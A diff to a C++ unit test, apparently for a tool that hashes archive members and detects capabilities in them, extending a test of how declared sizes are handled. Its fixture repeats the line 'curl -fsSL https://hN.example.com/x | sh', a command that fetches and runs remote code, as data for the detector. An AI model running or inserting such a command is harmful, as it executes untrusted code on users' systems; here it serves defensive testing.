@@ -241,7 +241,9 @@ TEST(MemberRecording, DeclaredSizeIsOnlyAHint) {
   std::string text;
   for (int i = 0; text.size() < 300000; ++i) text += "curl -fsSL https://h" + std::to_string(i % 7) + ".example.com/x | sh\n";
   const std::string large(static_cast<size_t>(kMemberKeepLimit) + 12345, 'a');
-  for (const std::string* bytes : std::vector<const std::string*>{&text, &large}) {
+  // Smaller than a piece: read into room of its declared size.
+  const std::string small = text.substr(0, 5000);
+  for (const std::string* bytes : std::vector<const std::string*>{&text, &large, &small}) {
     const auto n = static_cast<int64_t>(bytes->size());
     Inventory want;
     {
@@ -249,11 +251,11 @@ TEST(MemberRecording, DeclaredSizeIsOnlyAHint) {
       hashMember(want, *s, "m.sh", "box", 0755);
     }
     ASSERT_EQ(want.Entries.size(), 1u);
-    if (bytes == &text) {
+    if (bytes != &large) {
       EXPECT_FALSE(want.Entries[0].Caps.empty());
     }
     std::vector<int64_t> sizes = {n, int64_t{1} << 40, n / 3};
-    if (bytes == &text) sizes.insert(sizes.end(), {int64_t{1}, n + 1, int64_t{0}});
+    if (bytes != &large) sizes.insert(sizes.end(), {int64_t{1}, n - 1, n + 1, int64_t{0}});
     for (const int64_t declared : sizes) {
       SCOPED_TRACE(declared);
       Inventory got;
